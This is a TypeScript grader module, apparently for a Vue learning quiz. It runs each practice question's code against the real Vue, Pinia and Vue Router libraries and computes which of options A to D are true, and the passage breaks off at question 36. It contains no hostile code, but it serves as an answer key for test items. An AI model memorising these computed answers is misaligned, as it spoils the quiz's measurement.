// Executable checks for the practice pool: each runs the code of its question on the real libraries and
// computes the truth of options A to D from what happened. Where a question shows its code in a fenced
// block, the check runs that very text, so the question and its check cannot drift apart.
import { spawnSync } from 'node:child_process';
import path from 'node:path';

import { mount } from '@vue/test-utils';
import { createPinia, defineStore, mapState, mapStores, setActivePinia, skipHydrate, storeToRefs } from 'pinia';
import * as vue from 'vue';
import {
  createApp,
  createSSRApp,
  defineAsyncComponent,
  defineComponent,
  effectScope,
  h,
  isRef,
  nextTick,
  onActivated,
  onBeforeUnmount,
  onDeactivated,
  onUnmounted,
  ref,
  unref,
  useId,
  watch,
  type App,
  type Component,
  type Ref,
} from 'vue';
import { compileScript, compileStyle, compileStyleAsync, compileTemplate, parse } from 'vue/compiler-sfc';
import { renderToString } from 'vue/server-renderer';
import {
  RouterLink,
  RouterView,
  createMemoryHistory,
  createRouter,
  createWebHistory,
  useRoute,
  type RouteRecordRaw,
  type RouterScrollBehavior,
} from 'vue-router';

import { codeBlocksOf } from '../../src/model/codeBlocks';
import pool from '../../src/model/banks/pool.json';
import { captureConsole, defineChecks, type OptionTruths, withObserved } from '../bankChecks';
import { STRICT_BUNDLER_OPTIONS, errorCodes, errorMessages, inMemoryProgram } from '../inMemoryTypeScript';
import { runVitest } from '../vitestRun';

type Truths = [boolean, boolean, boolean, boolean];

const truths = (a: boolean, b: boolean, c: boolean, d: boolean): OptionTruths => [a, b, c, d];

// ---- The texts of the pool ----

/** The code of the fenced blocks of a text, in order. */
const blocksOf = (text: string): string[] =>
  codeBlocksOf(text).flatMap((piece) => (piece.kind === 'code' ? [piece.code] : []));

/** The i-th code block of question n (1-based, as shown). */
const questionCode = (n: number, i = 0): string => {
  const code = blocksOf(pool[n - 1].question)[i];
  if (code === undefined) throw new Error(`question ${n} has no code block ${i}`);
  return code;
};

/** The code of each answer of question n: its fenced block, or its text between single backticks. */
const answerCodes = (n: number): string[] =>
  pool[n - 1].answers.map((a) => blocksOf(a.content)[0] ?? a.content.replace(/^`|`$/g, ''));

/** The inline code spans of a text, in order. */
const inlineCodes = (text: string): string[] => [...text.matchAll(/`([^`]+)`/g)].map((m) => m[1]);

/** The part of a file that follows its `<!-- Name -->` heading, up to the next heading. */
function section(code: string, heading: string): string {
  const start = code.indexOf(`<!-- ${heading} -->`);
  if (start < 0) throw new Error(`no section ${heading}`);
  const rest = code.slice(start).split('\n').slice(1).join('\n');
  const next = rest.indexOf('\n<!-- ');
  return next < 0 ? rest : rest.slice(0, next);
}

// ---- Running code as a build would ----

type Modules = Record<string, unknown>;

/** Rewrites ES imports to reads of `__modules` and the default export to a return, so that compiled
 * module code can run as a function body. */
function asFunctionBody(code: string): string {
  return code
    .replace(/import\s*\{([^}]*)\}\s*from\s*['"]([^'"]+)['"]/g, (_, names: string, from: string) => {
      const fields = names
        .split(',')
        .map((n) => n.trim())
        .filter(Boolean)
        .map((n) => n.replace(/\s+as\s+/, ': '));
      return `const { ${fields.join(', ')} } = __modules[${JSON.stringify(from)}]`;
    })
    .replace(/import\s+\*\s+as\s+(\w+)\s+from\s*['"]([^'"]+)['"]/g, 'const $1 = __modules["$2"]')
    .replace(/import\s+(\w+)\s+from\s*['"]([^'"]+)['"]/g, 'const $1 = __modules["$2"]')
    .replace(/export default /, 'return ')
    .replace(/^export /gm, '');
}

const libraries: Modules = {
  vue,
  pinia: { createPinia, defineStore, storeToRefs },
  'vue-router': { createMemoryHistory, createRouter, useRoute },
};

/** Runs module-like JavaScript (imports of vue or of `modules`, top-level await) and returns the value it
 * returns; `given` adds names the code uses without importing them. */
async function runModule(
  code: string,
  modules: Modules = {},
  extra = '',
  given: Record<string, unknown> = {},
): Promise<unknown> {
  const AsyncFunction = Object.getPrototypeOf(async () => {}).constructor as new (
    ...args: string[]
  ) => (...values: unknown[]) => Promise<unknown>;
  const scope: Record<string, unknown> = { ...vue, defineStore, storeToRefs, ...given };
  // Module code is strict: a write to a getter-only property throws, as it would in the app.
  const body = `'use strict';\n${asFunctionBody(code)}\n${extra}`;
  // The code's own declarations (its imports among them) shadow the names handed in.
  const declared = new Set(
    [...body.matchAll(/(?:const|let|var|function|class)\s+(?:\{([^}]*)\}|([\w$]+))/g)].flatMap((m) =>
      m[1] ? m[1].split(',').map((n) => n.split(':').pop()!.trim()) : [m[2]],
    ),
  );
  const names = Object.keys(scope).filter((k) => /^[A-Za-z_$][\w$]*$/.test(k) && !declared.has(k));
  return new AsyncFunction('__modules', ...names, body)(
    { ...libraries, ...modules },
    ...names.map((k) => scope[k]),
  );
}

interface Sfc {
  component: Component;
  css: string;
}

/** Compiles a single-file component as the dev server and the test runner do (the script and the
 * template compiled apart, with the script's bindings handed to the template), with scoped styles under
 * the component's id and `v-bind()` in CSS, and evaluates it with `modules` as its imports. */
async function sfc(source: string, modules: Modules = {}, id = 'c0ffee'): Promise<Sfc> {
  const { descriptor, errors } = parse(source, { filename: 'Check.vue' });
  if (errors.length > 0) throw new Error(errors.map(String).join('\n'));
  const scoped = descriptor.styles.some((s) => s.scoped);
  const script = descriptor.scriptSetup || descriptor.script ? compileScript(descriptor, { id }) : undefined;
  const component = (script ? await runModule(script.content, modules) : {}) as Component & {
    __scopeId?: string;
    render?: unknown;
  };
  if (descriptor.template) {
    const template = compileTemplate({
      source: descriptor.template.content,
      filename: 'Check.vue',
      id,
      scoped,
      slotted: descriptor.slotted,
      compilerOptions: { bindingMetadata: script?.bindings },
    });
    if (template.errors.length > 0) throw new Error(template.errors.map(String).join('\n'));
    const body = `${template.code.replace('export function render', 'function render')}\nreturn render`;
    component.render = await runModule(body, modules);
  }
  if (scoped) component.__scopeId = `data-v-${id}`;
  const css = descriptor.styles
    .map(
      (s) =>
        compileStyle({ source: s.content, filename: 'Check.vue', id: `data-v-${id}`, scoped: s.scoped }).code,
    )
    .join('\n');
  return { component, css };
}

/** Mounts an app on an element of the document; `setup` may install plugins first. Gives the root's
 * public instance as `root` and its setup state as `vm`. */
function mountApp(
  component: Component,
  setup?: (app: App) => void,
): { app: App; el: HTMLElement; root: unknown; vm: Record<string, unknown> } {
  const el = document.createElement('div');
  document.body.appendChild(el);
  const app = createApp(component);
  setup?.(app);
  // The setup state, which a closed <script setup> component keeps from its public instance.
  const root = app.mount(el) as unknown as { $: { setupState: Record<string, unknown> } };
  return { app, el, root, vm: root.$.setupState };
}

/** The selectors of compiled CSS rules, in order. */
const selectorsOf = (css: string): string[] => [...css.matchAll(/([^{}]+)\{/g)].map((m) => m[1].trim());

/** Runs fn and gives what it logged and warned, in one list in the order written, warnings as `warning`. */
async function consoleLines(fn: () => unknown): Promise<string[]> {
  const lines: string[] = [];
  const { log, warn } = console;
  console.log = (...args: unknown[]) => void lines.push(args.map(String).join(' '));
  console.warn = () => void lines.push('warning');
  try {
    await fn();
  } finally {
    Object.assign(console, { log, warn });
  }
  return lines;
}

/** The lines of an answer that lists console lines between backticks, with "A warning" as `warning`. */
const listedLines = (answer: string): string[] =>
  [...answer.matchAll(/`([^`]+)`|\b[Aa] (?:Vue )?warning\b/g)].map((m) => m[1] ?? 'warning');

/** Type-checks TypeScript sources under strict settings, resolving 'vue' from this project; returns
 * each file's error messages. */
function typeErrors(files: Record<string, string>): Record<string, string[]> {
  const where = (name: string) => path.join(__dirname, 'typecheck', name);
  const program = inMemoryProgram(
    Object.fromEntries(Object.entries(files).map(([name, text]) => [where(name), text])),
    { ...STRICT_BUNDLER_OPTIONS, lib: ['lib.es2020.d.ts', 'lib.dom.d.ts'] },
  );
  return Object.fromEntries(Object.keys(files).map((name) => [name, errorMessages(program, where(name))]));
}

/** Whether each of the answers' snippets type-checks after the given lines. */
function snippetsTypeCheck(n: number, prelude: string): boolean[] {
  const snippets = answerCodes(n);
  const errors = typeErrors(
    Object.fromEntries(snippets.map((s, i) => [`q${n}-${i}.ts`, `${prelude}\n${s}\nexport {}\n`])),
  );
  return snippets.map((_, i) => errors[`q${n}-${i}.ts`].length === 0);
}

const Page = { template: '<p>page</p>' };

/** A router on memory history, at / with a page there and a page at the given named path. */
async function pageRouter(route: { path: string; name: string }) {
  const router = createRouter({
    history: createMemoryHistory(),
    routes: [
      { path: '/', component: Page },
      { ...route, component: Page },
    ],
  });
  await router.push('/');
  return router;
}

export default defineChecks({
  run: {
    // Question 1: $dispose() stops a store's watchers but keeps its state for the next store, unless the
    // state's entry is deleted; an emptied entry hydrates the new store's refs with undefined.
    1: async () => {
      const bodies = pool[0].answers.map((a) => inlineCodes(a.content).join('\n'));
      const outcomes: { fresh: unknown; stopped: boolean }[] = [];
      for (const body of bodies) {
        const pinia = createPinia();
        setActivePinia(pinia);
        const saved: unknown[] = [];
        const useDraftStore = (await runModule(questionCode(1), {}, 'return useDraftStore', {
          autosave: (value: unknown) => saved.push(value),
        })) as () => { text: unknown; $id: string };
        const store = useDraftStore();
        store.text = 'x';
        await nextTick();
        await runModule(body, {}, '', { store, pinia, createPinia, setActivePinia });
        const fresh = useDraftStore().text;
        const savesBefore = saved.length;
        store.text = 'late';
        await nextTick();
        outcomes.push({ fresh, stopped: saved.length === savesBefore });
      }
      const shown = ({ fresh }: { fresh: unknown }) => (typeof fresh === 'string' ? `'${fresh}'` : String(fresh));
      return withObserved(
        truths(...(outcomes.map((o) => o.stopped && o.fresh === '') as [boolean, boolean, boolean, boolean])),
        { A: [shown(outcomes[0])], D: [shown(outcomes[3])] },
      );
    },

    // Question 2: a dotted tag resolves to a property of an imported namespace.
    2: async () => {
      const Form = { Label: { template: '<label><slot /></label>' }, Input: { template: '<input>' } };
      let compiled: Sfc | undefined;
      let compileError = false;
      try {
        compiled = await sfc(questionCode(2), { './form-components': Form });
      } catch {
        compileError = true;
      }
      let html = '';
      if (compiled) html = mountApp(compiled.component).el.innerHTML;
      const works = html === '<label>Email</label><input>';
      return truths(works, html.includes('<form.label>'), !compileError && !works, compileError);
    },

    // Question 3: an emit whose validator fails warns, then still reaches the listener.
    3: async () => {
      const { component: SignUp } = await sfc(
        `${questionCode(3).replace('<!-- SignUp.vue -->\n', '')}\n<template><button @click="send">Send</button></template>`,
      );
      const parent = inlineCodes(pool[2].question)[0];
      let threw = false;
      const lines = await consoleLines(() => {
        const { el } = mountApp({ components: { SignUp }, template: parent });
        try {
          el.querySelector('button')!.click();
        } catch {
          threw = true;
        }
      });
      const shown = lines.join(', ');
      const listed = pool[2].answers.map((a) => listedLines(a.content).join(', '));
      return withObserved(
        truths(
          shown === listed[0],
          threw && !lines.some((l) => l.startsWith('got')),
          shown === listed[2],
          shown === listed[3],
        ),
        { A: lines.filter((l) => l === 'got nobody') },
      );
    },

    // Question 4: vAutofocus is a directive by its name; highlight is not and stays unresolved.
    4: async () => {
      const { component } = await sfc(questionCode(4));
      const { warnings, result: el } = await captureConsole(() => mountApp(component).el);
      const focused = document.activeElement === el.querySelector('input');
      const highlighted = el.querySelector('p')!.classList.contains('hl');
      const unresolved = warnings.some((w) => w.includes('Failed to resolve directive: highlight'));
      return truths(focused, highlighted, unresolved && !highlighted, !focused);
    },

    // Question 6: onTrack and onTrigger of a computed, in the development build and in the production one.
    6: async () => {
      const { logs } = await captureConsole(() => runModule(questionCode(6)));
      // The production build of the reactivity package, run on the same code.
      // eslint-disable-next-line @typescript-eslint/no-require-imports
      const production = require('@vue/reactivity/dist/reactivity.cjs.prod.js') as typeof vue;
      const { logs: productionLogs } = await captureConsole(() =>
        runModule(questionCode(6), {}, '', { ref: production.ref, computed: production.computed }),
      );
      const hookLines = (lines: string[]) => lines.filter((l) => /^(track|trigger) /.test(l));
      return truths(
        logs[0] === 'track value' && logs[1] === '0',
        hookLines(logs).length === 0,
        logs.includes('trigger value') && logs.indexOf('trigger value') > logs.indexOf('0'),
        hookLines(productionLogs).length > 0,
      );
    },

    // Question 7: props given with setProps() reach the component on the next render, so only awaited
    // assertions see them.
    7: async () => {
      const Price = { props: ['amount'], template: '<p>{{ amount.toFixed(2) }} €</p>' };
      const outcomes: { passed: boolean; seen: unknown }[] = [];
      for (const rest of answerCodes(7)) {
        const wrapper = mount(Price, { props: { amount: 3 } });
        let seen: unknown;
        const expect = (actual: unknown) => ({
          toBe: (wanted: unknown) => {
            seen = actual;
            if (actual !== wanted) throw new Error(`${String(actual)} is not ${String(wanted)}`);
          },
        });
        let passed = true;
        try {
          await runModule(rest, {}, '', { wrapper, expect });
        } catch {
          passed = false;
        }
        wrapper.unmount();
        outcomes.push({ passed, seen });
      }
      return withObserved(truths(...(outcomes.map((o) => o.passed) as Truths)), {
        B: [String(outcomes[1].seen)],
        D: [String(outcomes[3].seen)],
      });
    },

    // Question 8: a function directive runs on mount and on every update of its component.
    8: async () => {
      const { component } = await sfc(questionCode(8));
      const { logs } = await captureConsole(async () => {
        const { el } = mountApp(component);
        for (let click = 0; click < 2; click++) {
          el.querySelector('button')!.click();
          await nextTick();
        }
      });
      const runs = logs.filter((l) => l === 'run red').length;
      return truths(runs === 1, runs === 2, runs === 3, runs === 4);
    },

    // Question 9: Directive<Element, Value> types the element and binding.value.
    9: () => {
      const [a, b, c, d] = snippetsTypeCheck(9, questionCode(9));
      return truths(a, b, c, d);
    },

    // Question 11: ExtractPropTypes versus ExtractPublicPropTypes.
    11: () => {
      const [a, b, c, d] = snippetsTypeCheck(11, questionCode(11));
      return truths(a, b, c, d);
    },

    // Question 12: RouterLink with custom renders only its slot, with href and isActive, and no classes.
    12: async () => {
      const router = createRouter({
        history: createMemoryHistory(),
        routes: [{ path: '/inbox', component: Page }],
      });
      await router.push('/inbox');
      const { el } = mountApp({ components: { RouterLink }, template: questionCode(12) }, (app) =>
        app.use(router),
      );
      await nextTick();
      const html = el.innerHTML;
      const [a, b, c, d] = answerCodes(12).map((option) => html === option);
      return truths(a, b, c, d);
    },

    // Question 13: a composable in an Options API setup(); its refs are unwrapped on this.
    13: async () => {
      const useMouse = () => ({ x: ref(0), y: ref(0) });
      let threw = false;
      const { logs } = await captureConsole(async () => {
        try {
          const component = (await runModule(questionCode(13), { './mouse': { useMouse } }, '', {
            useMouse,
          })) as Component;
          mountApp(component);
        } catch {
          threw = true;
        }
      });
      return truths(
        logs[0] === 'undefined,undefined',
        logs[0] === '0,0',
        threw,
        logs[0] === '[object Object],[object Object]',
      );
    },

    // Question 14: setup() before beforeCreate; hooks registered in setup() before the option hooks.
    14: async () => {
      const { logs } = await captureConsole(async () => {
        mountApp((await runModule(questionCode(14))) as Component);
      });
      const order = answerCodes(14).map((a) => a.replace(/`/g, ''));
      return truths(...(order.map((o) => logs.join(', ') === o) as [boolean, boolean, boolean, boolean]));
    },

    // Question 15: a computed runs its getter only when read, and then caches.
    15: async () => {
      const { logs } = await captureConsole(() => runModule(questionCode(15)));
      const seen = `\`${logs[0]}\`, then \`${logs[1]}\``;
      return truths(
        ...(pool[14].answers.map((a) => a.content === seen) as [boolean, boolean, boolean, boolean]),
      );
    },

    // Question 16: appear plays the enter transition, with the enter classes, on the first render.
    16: () => {
      const classesOnMount = (template: string) => {
        const { el, app } = mountApp({ template });
        const classes = [...el.querySelector('p')!.classList];
        app.unmount();
        return classes;
      };
      const withAppear = classesOnMount(questionCode(16));
      const without = classesOnMount(questionCode(16).replace(' appear', ''));
      const plays = withAppear.includes('fade-enter-from') && withAppear.includes('fade-enter-active');
      return truths(
        !plays,
        plays && !without.some((c) => c.startsWith('fade-')),
        withAppear.some((c) => c.startsWith('fade-appear')),
        !plays,
      );
    },

    // Question 17: on the server a directive contributes only what getSSRProps() returns.
    17: async () => {
      const { component } = await sfc(questionCode(17));
      let html = '';
      let threw = false;
      try {
        html = await renderToString(createSSRApp(component));
      } catch {
        threw = true;
      }
      return truths(
        html === '<p id="intro">Hello</p>',
        html === '<p id="intro" title="Start here">Hello</p>',
        html === '<p>Hello</p>',
        threw,
      );
    },

    // Question 18: readonly() of a ref and a getter-only computed follow the source and refuse writes; a
    // copied number does not follow, and shallowReadonly() hands out the writable ref.
    18: async () => {
      const outcomes: { follows: boolean; afterWrite: unknown; guarded: boolean }[] = [];
      for (const answer of pool[17].answers) {
        const code = questionCode(18).replace('COUNT', inlineCodes(answer.content)[1]);
        const useCounter = (await runModule(code, {}, 'return useCounter')) as () => {
          count: unknown;
          increment: () => void;
        };
        const api = useCounter();
        api.increment();
        const follows = unref(api.count) === 1;
        const { result: afterWrite } = await captureConsole(() => {
          if (isRef(api.count)) (api.count as Ref<number>).value = 99;
          return unref(api.count);
        });
        api.increment();
        outcomes.push({ follows, afterWrite, guarded: unref(api.count) === 2 });
      }
      return withObserved(truths(...(outcomes.map((o) => o.follows && o.guarded) as Truths)), {
        D: [String(outcomes[3].afterWrite)],
      });
    },

    // Question 19: computed<T>() makes the getter's return type checked against T.
    19: () => {
      const [a, b, c, d] = snippetsTypeCheck(19, "import { computed, ref } from 'vue'\nconst count = ref(0)");
      return truths(a, b, c, d);
    },

    // Question 20: a setup store reaches app-level provides through inject().
    20: async () => {
      const useApiStore = (await runModule(questionCode(20), {}, 'return useApiStore')) as () => {
        base: unknown;
      };
      let base: unknown = 'not read';
      let threw = false;
      const { warnings } = await captureConsole(() => {
        try {
          mountApp(
            defineComponent({
              setup() {
                base = useApiStore().base;
                return () => null;
              },
            }),
            (app) => {
              app.provide('apiBase', 'https://api.example.com');
              app.use(createPinia());
            },
          );
        } catch {
          threw = true;
        }
      });
      return truths(
        base === undefined && warnings.length > 0,
        base === 'https://api.example.com',
        threw,
        base === null,
      );
    },

    // Question 21: onScopeDispose() in a component, in an effect scope, with no scope, and with a watcher.
    21: async () => {
      const cleared: number[] = [];
      const { setInterval: realSet, clearInterval: realClear } = globalThis;
      let nextId = 1;
      Object.assign(globalThis, {
        setInterval: () => nextId++,
        clearInterval: (id: number) => void cleared.push(id),
      });
      try {
        const useTicker = (await runModule(questionCode(21), {}, 'return useTicker')) as () => Ref<number>;
        // In a component: cleared on unmount.
        const { app } = mountApp({
          setup() {
            useTicker();
            return () => null;
          },
        });
        const before = cleared.length;
        app.unmount();
        const inComponent = cleared.length === before + 1;
        // With no component and no scope: nothing to attach to, even when an app unmounts.
        await captureConsole(() => useTicker());
        const loose = mountApp(Page);
        const beforeLoose = cleared.length;
        loose.app.unmount();
        const looseCleared = cleared.length > beforeLoose;
        // In an effect scope: cleared by stop().
        const scope = effectScope();
        scope.run(() => useTicker());
        const beforeStop = cleared.length;
        scope.stop();
        const byStop = cleared.length === beforeStop + 1;
        // A watcher running again inside the same scope does not run the dispose callback.
        const watched = effectScope();
        const ticks = watched.run(() => {
          const t = useTicker();
          watch(t, () => {}, { flush: 'sync' });
          return t;
        })!;
        const beforeWatch = cleared.length;
        ticks.value++;
        ticks.value++;
        const onWatcherRun = cleared.length > beforeWatch;
        watched.stop();
        return truths(inComponent, looseCleared, byStop, onWatcherRun);
      } finally {
        Object.assign(globalThis, { setInterval: realSet, clearInterval: realClear });
      }
    },

    // Question 22: setValue() fires input and change, so v-model.lazy follows, trimmed; blur adds nothing.
    22: async () => {
      const Form = (await runModule(`${questionCode(22).split('\n\ntest(')[0]}\nreturn Form`)) as Component;
      const seen: string[] = [];
      const wrapper = mount(Form);
      const input = wrapper.get('input');
      await input.setValue('  Ada  ');
      seen.push(wrapper.get('p').text());
      await input.trigger('blur');
      seen.push(wrapper.get('p').text());
      wrapper.unmount();
      const shown = seen.map((t) => `\`${t}\``).join(', then ');
      const [a, b, c, d] = pool[21].answers.map((x) => x.content === shown);
      return truths(a, b, c, d);
    },

    // Question 23: shallowReadonly() protects only the root level, by warning, not by throwing.
    23: async () => {
      let threw = false;
      const { logs, warnings } = await captureConsole(() =>
        runModule(questionCode(23)).catch(() => {
          threw = true;
        }),
      );
      const readonlyWarnings = warnings.filter((w) => w.includes('target is readonly'));
      const seen = (line: string, count: number) => logs[0] === line && readonlyWarnings.length === count;
      return truths(
        seen('dark 2 false', 2),
        threw && logs.length === 0,
        seen('dark 3 false', 1) && readonlyWarnings[0].includes('"theme"'),
        seen('light 2 true', 1),
      );
    },

    // Question 24: a class inside :global() in a CSS module keeps its name and is not exported; the local
    // class before it is renamed.
    24: async () => {
      const { descriptor } = parse(questionCode(24), { filename: 'Check.vue' });
      const style = await compileStyleAsync({
        source: descriptor.styles[0].content,
        filename: 'Check.vue',
        id: 'data-v-c0ffee',
        modules: true,
      });
      const modules = style.modules ?? {};
      const { el } = mountApp({ template: descriptor.template!.content }, (app) => {
        app.config.globalProperties.$style = modules;
      });
      const span = el.querySelector('span')!;
      const crimson = [...style.code.matchAll(/([^{}]+)\{([^}]*)\}/g)].some(
        ([, selector, body]) => body.includes('crimson') && span.matches(selector.trim()),
      );
      const keys = Object.keys(modules).sort().join(' ');
      return truths(
        keys === 'badge card' && !crimson,
        keys === 'card' && crimson,
        keys === 'card' && !crimson,
        keys === 'badge card' && crimson,
      );
    },

    // Question 25: h() with a string makes an element; resolveComponent() finds the registered component.
    25: async () => {
      let html = '';
      let threw = false;
      await captureConsole(async () => {
        try {
          const component = (await runModule(questionCode(25))) as Component;
          html = mountApp(component, (app) => app.component('MyButton', { template: '<button>OK</button>' }))
            .el.innerHTML;
        } catch {
          threw = true;
        }
      });
      return truths(
        html === '<div><mybutton></mybutton><button>OK</button></div>',
        html === '<div><button>OK</button><button>OK</button></div>',
        html === '<div><button>OK</button></div>',
        threw,
      );
    },

    // Question 26: which scoped rule of Card reaches the slotted paragraph and nothing outside Card.
    26: async () => {
      const rule = async (css: string) => {
        const { component: Card, css: compiled } = await sfc(
          `<template><div class="card"><slot /></div></template>\n<style scoped>\n${css}\n</style>`,
        );
        const { el, app } = mountApp({
          components: { Card },
          template: '<Card><p class="inside">in</p></Card><p class="outside">out</p>',
        });
        const selector = selectorsOf(compiled)[0];
        let matched: Element[] = [];
        try {
          matched = [...el.querySelectorAll(selector)];
        } catch {
          matched = [];
        }
        app.unmount();
        return matched.length === 1 && matched[0].className === 'inside';
      };
      const rules = answerCodes(26);
      return truths(await rule(rules[0]), await rule(rules[1]), await rule(rules[2]), await rule(rules[3]));
    },

    // Question 27: a parent's scoped rule reaches the child's root element only.
    27: async () => {
      const code = questionCode(27);
      const { component: Badge } = await sfc(section(code, 'Badge.vue (no style block)'), {}, 'badge');
      const parent = section(code, 'Parent.vue');
      const { component: Parent, css } = await sfc(
        `<script setup>\nimport Badge from './Badge.vue'\n</script>\n${parent}`,
        { './Badge.vue': Badge },
        'parent',
      );
      const { el } = mountApp(Parent);
      const red = new Set(el.querySelectorAll(selectorsOf(css)[0]));
      const div = el.querySelector('div')!;
      const span = el.querySelector('span')!;
      return truths(
        red.has(div) && red.has(span),
        red.has(div) && !red.has(span),
        red.size === 0,
        red.has(span) && !red.has(div),
      );
    },

    // Question 28: where a plugin's cleanup runs when the app unmounts.
    28: async () => {
      const closesOnUnmount = async (register: (app: App, close: () => void) => void) => {
        let closed = false;
        await captureConsole(() => {
          const { app } = mountApp(Page, (a) =>
            a.use({ install: (target: App) => register(target, () => (closed = true)) }),
          );
          app.unmount();
        });
        return closed;
      };
      return truths(
        await closesOnUnmount((_, close) => onUnmounted(close)),
        await closesOnUnmount((_, close) => window.addEventListener('unload', close)),
        await closesOnUnmount((app, close) => app.onUnmount(close)),
        await closesOnUnmount((app, close) => (app.config.globalProperties.$unmount = close)),
      );
    },

    // Question 29: the binding object: evaluated arg, modifiers object, evaluated value.
    29: async () => {
      const { component } = await sfc(questionCode(29));
      const { logs } = await captureConsole(() => mountApp(component));
      const [a, b, c, d] = answerCodes(29);
      return truths(logs[0] === a, logs[0] === b, logs[0] === c, logs[0] === d);
    },

    // Question 30: a watcher on an array of sources, one call per flushed batch.
    30: async () => {
      const { logs } = await captureConsole(() => runModule(questionCode(30)));
      const seen = logs.join(' | ');
      return truths(
        seen === 'Ada/36 -> Grace/36 | Grace/36 -> Grace/37 | Grace/37 -> Grace/38',
        seen === 'Ada/36 -> Grace/38',
        seen === '',
        seen === 'Ada/36 -> Grace/37 | Grace/37 -> Grace/38',
      );
    },

    // Question 31: .prop sets a DOM property, .attr an attribute.
    31: async () => {
      let compiled: Sfc | undefined;
      try {
        compiled = await sfc(questionCode(31));
      } catch {
        compiled = undefined;
      }
      if (!compiled) return truths(false, false, false, true);
      const { el } = mountApp(compiled.component);
      const [first, second] = [...el.querySelectorAll('p')];
      const attribute = second.getAttribute('data-note') === 'Hi <b>there</b>';
      const literal = first.textContent === 'Hi <b>there</b>' && !first.hasAttribute('textcontent');
      const bold = first.querySelector('b') !== null;
      return truths(
        literal && attribute,
        bold && !attribute,
        first.textContent === '' && first.hasAttribute('textcontent') && !attribute,
        bold && attribute,
      );
    },

    // Question 32: custom transition classes are applied during the leave; name only prefixes Vue's
    // classes, a class attribute falls through from the start, and enter-active-class acts on the enter.
    32: async () => {
      const wanted = ['animate__animated', 'animate__fadeOut'];
      const phases: { entering: string; before: string; leaving: string }[] = [];
      for (const wrapper of answerCodes(32)) {
        const shown = ref(false);
        const { el } = mountApp({
          setup: () => ({ shown }),
          template: `${wrapper}<p v-if="shown">Saved</p></Transition>`,
        });
        shown.value = true;
        await nextTick();
        const entering = el.querySelector('p')?.className ?? '';
        // Past the entering phase: the window has no CSS durations, so it ends after a frame.
        await new Promise((resolve) => setTimeout(resolve, 50));
        const before = el.querySelector('p')?.className ?? '';
        shown.value = false;
        await nextTick();
        phases.push({ entering, before, leaving: el.querySelector('p')?.className ?? '(removed)' });
      }
      const has = (classes: string) => wanted.every((name) => classes.split(' ').includes(name));
      // The team's fade-in keeps working only while the entering phase has its notice-enter-* names.
      const teamFadeIn = (p: { entering: string }) =>
        ['notice-enter-from', 'notice-enter-active'].every((name) => p.entering.split(' ').includes(name));
      return withObserved(
        truths(...(phases.map((p) => teamFadeIn(p) && !has(p.before) && has(p.leaving)) as Truths)), {
        C: [has(phases[2].before) ? 'from the start' : phases[2].before],
        D: [phases[3].leaving.includes('notice-leave-active') ? 'notice-leave-active' : phases[3].leaving],
        B: phases[1].leaving.includes('animate__fadeOut-leave-active') ? ['animate__fadeOut-leave-active'] : [phases[1].leaving],
      });
    },

    // Question 33: only state created at module level is shared by the callers of useCart().
    33: async () => {
      const shares = async (code: string) => {
        const useCart = (await runModule(code, {}, 'return useCart')) as () => {
          items: Ref<string[]>;
          add: (item: string) => void;
        };
        const badge = useCart();
        const page = useCart();
        // What the badge renders, recomputed only when Vue is told of a change.
        const shown = vue.computed(() => unref(badge.items).length);
        void shown.value;
        page.add('tea');
        return shown.value === 1;
      };
      const [a, b, c, d] = answerCodes(33);
      return truths(await shares(a), await shares(b), await shares(c), await shares(d));
    },

    // Question 34: which id source gives unique ids that match between two server requests and the browser.
    34: async () => {
      // One module instance on the server (serving two requests) and one in the browser.
      const makers: (() => (props: { label: string }) => string)[] = [
        () => () => 'field-' + Math.random().toString(36).slice(2),
        () => {
          let next = 0;
          return () => `field-${++next}`;
        },
        () => () => useId(),
        () => (props) => `field-${props.label}`,
      ];
      const page = (makeId: (props: { label: string }) => string) => ({
        components: {
          FormField: defineComponent({
            props: { label: { type: String, required: true } },
            setup: (props) => ({ id: makeId(props) }),
            template: '<label :for="id">{{ label }}</label><input :id="id" />',
          }),
        },
        template: '<FormField label="Email" /><FormField label="Email" /><FormField label="Name" />',
      });
      const ids = (html: string) => [...html.matchAll(/ id="([^"]+)"/g)].map((m) => m[1]);
      const sound = async (maker: (typeof makers)[number]) => {
        const server = maker();
        await renderToString(createSSRApp(page(server)));
        const secondRequest = ids(await renderToString(createSSRApp(page(server))));
        const browser = ids(await renderToString(createSSRApp(page(maker()))));
        const unique = new Set(secondRequest).size === secondRequest.length;
        return unique && secondRequest.join() === browser.join();
      };
      return truths(
        await sound(makers[0]),
        await sound(makers[1]),
        await sound(makers[2]),
        await sound(makers[3]),
      );
    },

    // Question 35: fallback content uses the child's bindings, passed content the parent's.
    35: async () => {
      const code = questionCode(35);
      const { component: SubmitButton } = await sfc(section(code, 'SubmitButton.vue'));
      const { component: Parent } = await sfc(section(code, 'Parent.vue'), {
        './SubmitButton.vue': SubmitButton,
      });
      const shown = [...mountApp(Parent).el.querySelectorAll('button')].map((b) => b.textContent);
      const pair = (first: string, second: string) => shown[0] === first && shown[1] === second;
      return truths(pair('Send', 'Send!'), pair('Save', 'Save!'), pair('Send', 'Save!'), pair('Save', 'Send!'));
    },

    // Question 36: which route record loads the page only on the first visit, without warnings.
    36: async () => {
      const AdminPage = { template: '<h1>Admin</h1>' };
      type Load = () => Promise<{ default: Component }>;
      // The four records as written in the answers, with the dynamic import counted.
      const forms: [string, (load: Load) => RouteRecordRaw][] = [
        [
          'defineAsyncComponent(',
          (load) => ({ path: '/admin', component: defineAsyncComponent(load) }),
        ],
        ['import Admin from', (load) => (void load(), { path: '/admin', component: AdminPage })],
        ['const Admin = () => import(', (load) => ({ path: '/admin', component: load })],
        ["component: import('", (load) => ({ path: '/admin', component: load() as never })],
      ];
      const lazyOnFirstVisit = async ([form, record]: (typeof forms)[number], answer: string) => {
        if (!answer.includes(form)) throw new Error(`the answer no longer reads ${form}`);
        let loads = 0;
        const load: Load = () => (loads++, Promise.resolve({ default: AdminPage }));
        const { result, warnings } = await captureConsole(async () => {
          const router = createRouter({
            history: createMemoryHistory(),
            routes: [{ path: '/', component: Page }, record(load)],
          });
          await router.push('/');
          const { el } = mountApp({ components: { RouterView }, template: '<RouterView />' }, (app) =>
            app.use(router),
          );
          const beforeVisit = loads;
          await router.push('/admin').catch(() => undefined);
          await new Promise((resolve) => setTimeout(resolve, 0));
          await nextTick();
          return { beforeVisit, shown: el.innerHTML.includes('<h1>Admin</h1>') };
        });
        return result.beforeVisit === 0 && loads === 1 && result.shown && warnings.length === 0;
      };
      const answers = answerCodes(36);
      return truths(
        await lazyOnFirstVisit(forms[0], answers[0]),
        await lazyOnFirstVisit(forms[1], answers[1]),
